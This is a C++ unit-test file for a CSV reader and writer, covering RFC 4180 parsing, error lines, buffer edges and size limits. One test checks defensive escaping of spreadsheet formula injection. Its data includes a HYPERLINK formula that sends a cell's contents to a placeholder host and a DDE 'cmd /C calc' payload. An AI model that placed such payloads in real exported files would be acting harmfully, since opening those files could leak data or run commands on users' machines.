// The CSV reader and the quoting of written cells.
#include <gtest/gtest.h>

#include <cstdint>
#include <sstream>
#include <string>
#include <vector>

#include "site/Csv.h"

namespace sm::csv {
namespace {

using Lignes = std::vector<std::vector<std::string>>;

Lignes Champs(const std::vector<LigneCsv>& l) {
    Lignes r;
    for (const auto& x : l) r.push_back(x.Champs);
    return r;
}

TEST(Csv, ReadsRecordsAsRfc4180Quotes) {
    struct Cas {
        const char* nom;
        std::string texte;
        Lignes attendu;
    };
    const Cas cas[] = {
        {"plain LF", "a,b,c\nd,e,f\n", {{"a", "b", "c"}, {"d", "e", "f"}}},
        {"CRLF", "a,b\r\nc,d\r\n", {{"a", "b"}, {"c", "d"}}},
        {"no final line end", "a,b", {{"a", "b"}}},
        {"comma in quotes", "\"a,b\",c", {{"a,b", "c"}}},
        {"doubled quotes", "\"say \"\"hi\"\"\",\"\"\"\"", {{"say \"hi\"", "\""}}},
        {"line ends in quotes kept", "\"x\ny\",\"p\r\nq\"\n", {{"x\ny", "p\r\nq"}}},
        {"empty cells", ",,\na,\n", {{"", "", ""}, {"a", ""}}},
        {"quoted empty cell", "\"\"\n", {{""}}},
        {"spaces kept", " a , b \n", {{" a ", " b "}}},
        {"byte order mark skipped", "\xEF\xBB\xBFIndex_URL,URL\n", {{"Index_URL", "URL"}}},
        {"empty line is a record without cells", "a\n\nb\n", {{"a"}, {}, {"b"}}},
        {"empty text", "", {}},
        {"non-ASCII bytes pass through", "caf\xC3\xA9,\xFF\n", {{"caf\xC3\xA9", "\xFF"}}},
    };
    for (const Cas& c : cas) EXPECT_EQ(Champs(LitCsv(c.texte)), c.attendu) << c.nom;
}

TEST(Csv, ARecordCarriesTheLineItStartsOn) {
    const auto l = LitCsv("h1,h2\r\n\"multi\nline\nfield\",x\n\nlast,y");
    ASSERT_EQ(l.size(), 4u);
    EXPECT_EQ(l[0].Ligne, 1u);
    EXPECT_EQ(l[1].Ligne, 2u);
    EXPECT_EQ(l[2].Ligne, 5u);
    EXPECT_EQ(l[3].Ligne, 6u);
}

TEST(Csv, MalformedTextNamesTheLine) {
    struct Cas {
        std::string texte;
        std::size_t ligne;
        const char* message;
    };
    const Cas cas[] = {
        {"a,b\nc\"d,e\n", 2, "quote inside an unquoted field"},
        {"a\n\"ab\"c,d\n", 2, "unexpected character after a closing quote"},
        {"\"ab\" ,d\n", 1, "unexpected character after a closing quote"},
        {"\"ab\"\r", 1, "unexpected character after a closing quote"},
        {"a\nb\n\"open\n\nstill open", 3, "quoted field not closed"},
        {"a\rb\n", 1, "carriage return outside quotes"},
        {"x\ny\rz", 2, "carriage return outside quotes"},
    };
    for (const Cas& c : cas) {
        try {
            LitCsv(c.texte);
            ADD_FAILURE() << "accepted: " << c.texte;
        } catch (const ErreurCsv& e) {
            EXPECT_EQ(e.Ligne, c.ligne) << c.texte;
            EXPECT_STREQ(e.what(), c.message) << c.texte;
        }
    }
}

TEST(Csv, CellsAreQuotedOnlyWhereNeeded) {
    EXPECT_EQ(ChampCsv("abc"), "abc");
    EXPECT_EQ(ChampCsv(" a b "), " a b ");
    EXPECT_EQ(ChampCsv("a,b"), "\"a,b\"");
    EXPECT_EQ(ChampCsv("a\"b"), "\"a\"\"b\"");
    EXPECT_EQ(ChampCsv("a\nb"), "\"a\nb\"");
    EXPECT_EQ(ChampCsv("a\rb"), "\"a\rb\"");
    EXPECT_EQ(ChampCsv(""), "");
    EXPECT_EQ(ChampCsv("", true), "\"\"");
}

// A field a spreadsheet would evaluate is written as text: a single quote
// before it, in quotes. Quotes already in front of such a byte get one more,
// so that reading gives back any field exactly; other fields are left alone.
TEST(Csv, FieldsASpreadsheetWouldEvaluateAreWrittenAsText) {
    struct Cas {
        std::string champ, ecrit;
    };
    const Cas cas[] = {
        {"=HYPERLINK(\"http://x/?\"&A1,\"y\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"y\"\")\""},
        {"+1+cmd|' /C calc'!A0", "\"'+1+cmd|' /C calc'!A0\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\t=1", "\"'\t=1\""},
        {"\r=1", "\"'\r=1\""},
        {"'=1", "\"''=1\""},
        {"''-", "\"'''-\""},
        {"'abc", "'abc"},
        {"a=b", "a=b"},
        {"http://a/?q=-1", "http://a/?q=-1"},
        {"'", "'"},
    };
    for (const Cas& c : cas) {
        EXPECT_EQ(ChampCsv(c.champ), c.ecrit) << c.champ;
        const auto relu = LitCsv(c.ecrit);
        ASSERT_EQ(relu.size(), 1u) << c.champ;
        EXPECT_EQ(SansGardeTableur(relu[0].Champs.at(0)), c.champ);
    }
}

// Whatever the cells hold, writing them with ChampCsv and reading the text
// back gives them again once the spreadsheet guard is taken off; as read, no
// cell starts with a byte a spreadsheet would evaluate.
TEST(Csv, WrittenCellsReadBackUnchanged) {
    const std::string alphabet[] = {"a", ",", "\"", "\n", "\r", "\r\n", " ", "\xC3\xA9", "", "=", "'", "-", "@", "\t", "+"};
    std::uint64_t graine = 12345;
    auto tire = [&](std::uint64_t k) {
        graine = graine * 6364136223846793005ull + 1442695040888963407ull;
        return (graine >> 33) % k;
    };
    for (int essai = 0; essai < 300; ++essai) {
        Lignes lignes(1 + tire(4));
        std::string texte;
        for (auto& l : lignes) {
            l.resize(1 + tire(4));
            for (std::size_t c = 0; c < l.size(); ++c) {
                for (std::uint64_t n = tire(5); n > 0; --n) l[c] += alphabet[tire(std::size(alphabet))];
                texte += (c ? "," : "") + ChampCsv(l[c], true);
            }
            texte += tire(2) ? "\r\n" : "\n";
        }
        Lignes relues = Champs(LitCsv(texte));
        for (auto& l : relues)
            for (auto& c : l) {
                EXPECT_FALSE(!c.empty() && std::string_view("=+-@\t\r").find(c[0]) != std::string_view::npos) << c;
                c = std::string(SansGardeTableur(c));
            }
        EXPECT_EQ(relues, lignes) << texte;
    }
}

// The reader's buffer starts at 4 KiB and grows to 64 KiB: the pairs it must
// look at together (CRLF, a doubled quote, a quote and the separator after
// it) fall across the edge of the buffer at every offset here.
TEST(Csv, PairsAcrossTheBufferEdgeReadAsElsewhere) {
    std::vector<std::size_t> decalages;
    for (std::size_t d = 4088; d <= 4100; ++d) decalages.push_back(d);
    for (std::size_t d = 65530; d <= 65540; ++d) decalages.push_back(d);
    for (std::size_t avant : decalages) {
        for (const std::string& paire : {std::string("\"\r\n"), std::string("\"\"\",x\n"), std::string("\",y\r\n")}) {
            const std::string texte = "\"" + std::string(avant, 'p') + paire + "fin\n";
            const auto l = LitCsv(texte);
            ASSERT_EQ(l.size(), 2u) << avant;
            EXPECT_EQ(l[1].Champs, std::vector<std::string>{"fin"}) << avant;
        }
        const std::string cite = "\"" + std::string(avant, 'q') + "\"\"\r\n\",z\r\nfin";
        const auto l = LitCsv(cite);
        ASSERT_EQ(l.size(), 2u) << avant;
        EXPECT_EQ(l[0].Champs, (std::vector<std::string>{std::string(avant, 'q') + "\"\r\n", "z"})) << avant;
        EXPECT_EQ(l[1].Ligne, 3u);
    }
}

TEST(Csv, OtherSeparators) {
    EXPECT_EQ(Champs(LitCsv("a;b;\"c;d\"\n1;2;3", ';')), (Lignes{{"a", "b", "c;d"}, {"1", "2", "3"}}));
    EXPECT_EQ(Champs(LitCsv("a\tb,c\n\"x\"\t\n", '\t')), (Lignes{{"a", "b,c"}, {"x", ""}}));
    // A comma is an ordinary byte under another separator, but a quote after
    // a closing quote still is not.
    EXPECT_THROW(LitCsv("\"a\",b\n", ';'), ErreurCsv);
}

// Bounds a caller sets so that one record cannot take the memory: the cells
// past the limit are counted, a field past the byte limit is refused at the
// line where it starts.
TEST(Csv, BoundedRecords) {
    std::istringstream in("h1,h2\n" + std::string(100000, ',') + "\nx,\"" + std::string(40, 'y') + "\n\"\n");
    LecteurCsv lecteur(in);
    lecteur.LimiteChamps(2);
    lecteur.LimiteOctets(32);
    LigneCsv l;
    ASSERT_TRUE(lecteur.Suivant(l));
    EXPECT_EQ(l.Largeur, 2u);
    ASSERT_TRUE(lecteur.Suivant(l));
    EXPECT_EQ(l.Largeur, 100001u);
    EXPECT_EQ(l.Champs.size(), 2u);
    try {
        lecteur.Suivant(l);
        ADD_FAILURE() << "a 41-byte field passed a 32-byte limit";
    } catch (const ErreurCsv& e) {
        EXPECT_EQ(e.Ligne, 3u);
        EXPECT_STREQ(e.what(), "field longer than 32 bytes");
    }
}

TEST(Csv, FirstLineIsSeenWithoutBeingConsumed) {
    std::istringstream in("\xEF\xBB\xBFsource;target\r\na;b\n");
    LecteurCsv lecteur(in);
    EXPECT_EQ(lecteur.PremiereLigne(100), "source;target");
    EXPECT_EQ(lecteur.PremiereLigne(3), "sou");
    lecteur.Separateur(';');
    LigneCsv l;
    ASSERT_TRUE(lecteur.Suivant(l));
    EXPECT_EQ(l.Champs, (std::vector<std::string>{"source", "target"}));
}

}  // namespace
}  // namespace sm::csv
